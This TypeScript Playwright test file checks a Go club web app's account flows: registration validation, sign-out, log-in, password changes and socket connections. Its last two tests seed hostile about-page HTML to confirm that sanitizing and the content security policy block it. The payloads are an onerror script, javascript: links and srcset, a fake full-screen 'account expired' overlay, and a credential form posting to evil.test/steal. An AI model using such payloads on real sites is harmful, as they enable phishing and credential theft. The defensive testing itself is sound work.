// A new player's road through the account screens on a phone-sized browser, against
// the club stand-in: register, sign out, log in, change the password, read the about text.
import { afterEach, beforeEach, describe, expect, test } from 'vitest'
import type { Page } from 'playwright-core'
import { appUrl, club, newContext, openApp, type OpenedApp } from './harness'
import { apiLogIn, screen, toastClearOf, toastShown, until, WAIT } from './steps'
import { storageKey } from './storage'

async function stored(page: Page, key: string): Promise<unknown> {
  const raw = await page.evaluate((k) => localStorage.getItem(k), storageKey(key))
  return raw === null ? undefined : JSON.parse(raw)
}

/** The notice dialog of a screen: its text, then closed by a tap on "确定". */
async function noticeText(page: Page, name: string): Promise<string> {
  const desc = screen(page, name).locator('[data-test="notice-desc"]')
  await desc.waitFor(WAIT)
  const text = (await desc.textContent()) ?? ''
  await screen(page, name).locator('[data-test="notice-btn"]').click()
  await desc.waitFor({ state: 'detached', ...WAIT })
  return text
}

/** Open connections of this user, as the club sees them (named by the connection's token). */
async function socketsOf(userId: number): Promise<number> {
  const sockets = await club.sockets()
  return sockets.filter((s) => s.userId === userId).length
}

async function fill(page: Page, name: string, fields: Record<string, string>): Promise<void> {
  for (const [field, value] of Object.entries(fields)) {
    await screen(page, name).locator(`[data-test="${field}"]`).fill(value)
  }
}

async function chooseGrade(page: Page, grade: string): Promise<void> {
  await screen(page, 'register').locator('[data-test="grade"]').click()
  const option = page.locator('.van-picker-column__item', { hasText: new RegExp(`^${grade}$`) })
  await option.click()
  await page.locator('.van-picker__confirm').click()
  await expect.poll(() => screen(page, 'register').locator('[data-test="grade"]').textContent()).toContain(grade)
}

async function logIn(page: Page, password: string): Promise<void> {
  await screen(page, 'login').locator('[data-test="password"]').fill(password)
  await screen(page, 'login').locator('[data-test="login"]').click()
}

async function openSettings(page: Page): Promise<void> {
  await page.locator('[data-tab="user"]').click()
  await screen(page, 'user').locator('[data-test="profile"]').click()
  await screen(page, 'setting').waitFor(WAIT)
}

async function changePassword(page: Page, oldpwd: string, newpwd: string, confirmpwd = newpwd): Promise<void> {
  await fill(page, 'updatepwd', { oldpwd, newpwd, confirmpwd })
  await screen(page, 'updatepwd').locator('[data-test="update"]').click()
}

let app: OpenedApp | null = null

beforeEach(async () => {
  await club.reset()
})

afterEach(async () => {
  await app?.close()
  app = null
})

describe('account screens', () => {
  // the HTTP client's toast and the screen's notice show the same refusal at once
  test.each([
    ['a common phone', { width: 390, height: 844 }],
    ['a small phone', { width: 320, height: 568 }],
  ])('a wrong password shows the toast clear of the notice dialog on %s', async (_, viewport) => {
    app = await openApp('', { viewport })
    const login = screen(app.page, 'login')
    await login.waitFor(WAIT)
    await login.locator('[data-test="account"]').fill('liming')
    await logIn(app.page, 'wrong-password')
    await toastClearOf(app.page, '账号或密码错误', login.locator('[data-test="notice-box"]'))
    expect(await noticeText(app.page, 'login')).toBe('账号或密码错误')
  })

  test('register, sign out, log in, change the password and log in again', async () => {
    app = await openApp('')
    const { page } = app
    await screen(page, 'login').waitFor(WAIT)
    await screen(page, 'login').getByText('注册用户').click()
    await screen(page, 'register').waitFor(WAIT)

    // the checks in their order, nothing sent while one fails
    await screen(page, 'register').locator('[data-test="register"]').click()
    expect(await noticeText(page, 'register')).toBe('请完善信息')
    await fill(page, 'register', { nickname: '新棋手', cellphone: '13911112222', password: 'first1', pwd: 'first2' })
    await screen(page, 'register').locator('[data-test="register"]').click()
    expect(await noticeText(page, 'register')).toBe('两次密码不一致')
    await fill(page, 'register', { pwd: 'first1' })
    await screen(page, 'register').locator('[data-test="register"]').click()
    expect(await noticeText(page, 'register')).toBe('请选择段位')
    await chooseGrade(page, '2K')

    // a slow server and an impatient double tap make one account
    await club.fault({ kind: 'delay', route: 'users/register', ms: 800, times: 1 })
    const button = screen(page, 'register').locator('[data-test="register"]')
    await button.click()
    await button.click()
    await screen(page, 'mygame').waitFor(WAIT)

    const log = await club.log()
    expect(log.requests.filter((r) => r.path === 'users/register')).toHaveLength(1)
    const userId = (await stored(page, 'userId')) as number
    const account = (await stored(page, 'account')) as string
    expect(await stored(page, 'isLogin')).toBe(true)
    expect(await stored(page, 'userInfo')).toMatchObject({ id: userId, nickname: '新棋手', grade: '2K', account })
    await until(() => socketsOf(userId), (n) => n === 1, 'a connection with the new token')

    // sign out from the settings
    await openSettings(page)
    await screen(page, 'setting').locator('[data-test="exit"]').click()
    await page.locator('.van-dialog', { hasText: '是否确认退出账号？' }).waitFor(WAIT)
    await page.locator('.van-dialog__confirm').click()
    await screen(page, 'login').waitFor(WAIT)
    expect(await screen(page, 'login').locator('[data-test="account"]').inputValue()).toBe(account)
    expect(await screen(page, 'login').locator('[data-test="password"]').inputValue()).toBe('')
    for (const key of ['userId', 'userInfo', 'isLogin', 'token']) expect(await stored(page, key)).toBeUndefined()
    expect(await stored(page, 'account')).toBe(account)
    await until(() => socketsOf(userId), (n) => n === 0, 'the connection closed')

    // the next launch finds no token: it neither checks one nor connects with one
    await club.clearLog()
    await page.reload({ waitUntil: 'load' })
    await screen(page, 'login').waitFor(WAIT)
    expect(await screen(page, 'login').locator('[data-test="account"]').inputValue()).toBe(account)

    // a wrong password: the client's toast and the screen's dialog
    await logIn(page, 'wrong-password')
    await toastShown(page, '账号或密码错误')
    expect(await noticeText(page, 'login')).toBe('账号或密码错误')
    const relaunched = await club.log()
    expect(relaunched.requests.map((r) => r.path)).not.toContain('users/check')
    expect(relaunched.requests.find((r) => r.path === 'users/login')?.userId).toBeNull()
    expect(relaunched.connections).toEqual([])
    await logIn(page, 'first1')
    await screen(page, 'mygame').waitFor(WAIT)
    await until(() => socketsOf(userId), (n) => n === 1, 'a connection after log-in')

    // password change: the check order, then the two limits accepted
    await openSettings(page)
    await screen(page, 'setting').getByText('修改密码').click()
    await screen(page, 'updatepwd').waitFor(WAIT)
    const cases: Array<[string, string, string]> = [
      ['abc', '', '请完善信息'],
      ['abc', 'abd', '密码长度限制在6~24个字符之间'],
      ['x'.repeat(5), 'x'.repeat(5), '密码长度限制在6~24个字符之间'],
      ['x'.repeat(25), 'x'.repeat(25), '密码长度限制在6~24个字符之间'],
      ['abcdef', 'abcdeg', '两次输入新密码不一致'],
    ]
    for (const [newpwd, confirmpwd, text] of cases) {
      await changePassword(page, 'first1', newpwd, confirmpwd)
      expect(await noticeText(page, 'updatepwd')).toBe(text)
    }
    const six = 'six666'
    await changePassword(page, 'first1', six)
    await toastShown(page, '密码修改成功')
    await screen(page, 'login').waitFor(WAIT)
    expect(await stored(page, 'token')).toBeUndefined()
    expect(await screen(page, 'login').locator('[data-test="account"]').inputValue()).toBe(account)

    await logIn(page, six)
    await screen(page, 'mygame').waitFor(WAIT)
    await openSettings(page)
    await screen(page, 'setting').getByText('修改密码').click()
    const long = 'L'.repeat(24)
    await changePassword(page, six, long)
    await screen(page, 'login').waitFor(WAIT)
    await logIn(page, long)
    await screen(page, 'mygame').waitFor(WAIT)
    expect(await stored(page, 'userId')).toBe(userId)
    expect(app.errors).toEqual([])
  }, 120000)

  test('registering replaces a connection opened at start-up with an earlier account\'s token', async () => {
    const earlier = await apiLogIn('liming', 'zandrel1')
    // signed in before, but the last session ended: the app stays on the log-in screen
    app = await openApp('', { storage: { token: earlier.token, account: 'liming', isLogin: false } })
    const { page } = app
    await until(() => socketsOf(earlier.userId), (n) => n === 1, 'the start-up connection')
    await screen(page, 'login').getByText('注册用户').click()
    await fill(page, 'register', { nickname: '后来者', cellphone: '13922223333', password: 'later1', pwd: 'later1' })
    await chooseGrade(page, '9D')
    await screen(page, 'register').locator('[data-test="register"]').click()
    await screen(page, 'mygame').waitFor(WAIT)
    const userId = (await stored(page, 'userId')) as number
    expect(userId).not.toBe(earlier.userId)
    await until(() => socketsOf(userId), (n) => n === 1, 'the new connection')
    await until(() => socketsOf(earlier.userId), (n) => n === 0, 'the earlier connection closed')
  })

  test('a phone number already registered is refused by the server with its message only', async () => {
    // a visitor without an account reaches registration from the log-in screen
    app = await openApp('')
    const { page } = app
    await screen(page, 'login').locator('[data-test="to-register"]').click()
    await screen(page, 'register').waitFor(WAIT)
    await fill(page, 'register', { nickname: '重复', cellphone: '13800000001', password: 'dup123', pwd: 'dup123' })
    await chooseGrade(page, '1D')
    await screen(page, 'register').locator('[data-test="register"]').click()
    await toastShown(page, '该手机号已注册')
    expect(await screen(page, 'register').locator('[data-test="notice-desc"]').count()).toBe(0)
    expect(await screen(page, 'register').locator('[data-test="nickname"]').inputValue()).toBe('重复')
  })

  test('the about text is shown as rich text, and markup that would run is not', async () => {
    await club.seed({
      configs: [{
        configCode: 'ABOUT_US',
        configValue: '<h3>关于我们</h3><p>线上围棋俱乐部</p><img src="missing.png" onerror="window.__aboutRan = 1"><a href="javascript:window.__aboutRan = 2">链接</a>',
      }],
    })
    const { token } = await apiLogIn('wangfang', 'zandrel2')
    app = await openApp('#/pages/about/about', { storage: { token, account: 'wangfang', isLogin: false } })
    const { page } = app
    const text = screen(page, 'about').locator('[data-test="about-text"]')
    await text.locator('h3', { hasText: '关于我们' }).waitFor(WAIT)
    expect(await text.locator('p').textContent()).toBe('线上围棋俱乐部')
    expect(await text.locator('[onerror]').count()).toBe(0)
    // the picture is kept and fails to load: its handler would have run by now
    await text.locator('img').evaluate((img: HTMLImageElement) =>
      img.complete || new Promise((done) => { img.addEventListener('error', done); img.addEventListener('load', done) }))
    await text.getByText('链接').click()
    expect(await page.evaluate(() => (window as unknown as { __aboutRan?: number }).__aboutRan)).toBeUndefined()
  })

  test('an about text neither covers the screen nor sends what is typed to another host', async () => {
    await club.seed({
      configs: [{
        configCode: 'ABOUT_US',
        configValue:
          '<p>线上围棋俱乐部</p>' +
          '<div style="position:fixed;inset:0;z-index:99999;background:#fff;color:#000">账号已过期，请重新登录</div>' +
          '<form action="https://evil.test/steal" method="post"><input name="account"><input type="password" name="pw"><button>登录</button></form>' +
          '<img src="./static/icon/pilo.png" srcset="javascript:alert(1) 2x">',
      }],
    })
    const { token } = await apiLogIn('wangfang', 'zandrel2')
    const context = await newContext({ storage: { token, account: 'wangfang', isLogin: false } })
    const elsewhere: string[] = []
    await context.route('https://evil.test/**', (route) => {
      elsewhere.push(route.request().url())
      return route.fulfill({ status: 200, body: 'ok' })
    })
    const page = await context.newPage()
    app = { page, context, errors: [], close: () => context.close() }
    await page.goto(appUrl('#/pages/about/about'), { waitUntil: 'load' })
    const text = screen(page, 'about').locator('[data-test="about-text"]')
    const cover = text.getByText('账号已过期，请重新登录')
    await cover.waitFor(WAIT)

    // the block stays in the text's flow, inside its box, and the title bar is still on top
    expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static')
    const [box, inner] = [await text.boundingBox(), await cover.boundingBox()]
    expect(inner!.y).toBeGreaterThanOrEqual(box!.y)
    expect(inner!.y + inner!.height).toBeLessThanOrEqual(box!.y + box!.height)
    const bar = screen(page, 'about').locator('.zd-titlebar')
    const barBox = (await bar.boundingBox())!
    expect(await page.evaluate(([x, y]) => document.elementFromPoint(x!, y!)?.closest('.zd-titlebar') !== null,
      [barBox.x + barBox.width / 2, barBox.y + barBox.height / 2])).toBe(true)

    // nothing to type into, and no checked-out picture candidates
    expect(await text.locator('form, input, button').count()).toBe(0)
    expect(await text.locator('img').getAttribute('srcset')).toBeNull()

    // the page's policy refuses a form post, a connection and a script from anywhere else
    const refused = await page.evaluate(async () => {
      const seen: string[] = []
      const three = new Promise<void>((done) => document.addEventListener('securitypolicyviolation', (e) => {
        seen.push(e.effectiveDirective)
        if (seen.length === 3) done()
      }))
      const form = document.createElement('form')
      form.action = 'https://evil.test/steal'
      form.method = 'post'
      form.innerHTML = '<input type="password" name="pw" value="zandrel2">'
      document.body.append(form)
      form.submit()
      const connected = await fetch('https://evil.test/x').then(() => true, () => false)
      const script = document.createElement('script')
      script.textContent = 'window.__inlineRan = 1'
      document.body.append(script)
      await three
      return { seen: seen.sort(), connected, ran: (window as unknown as { __inlineRan?: number }).__inlineRan ?? null }
    })
    expect(refused).toEqual({ seen: ['connect-src', 'form-action', 'script-src-elem'], connected: false, ran: null })
    expect(elsewhere).toEqual([])
    expect(page.url()).toMatch(/#\/pages\/about\/about$/)
  })
})
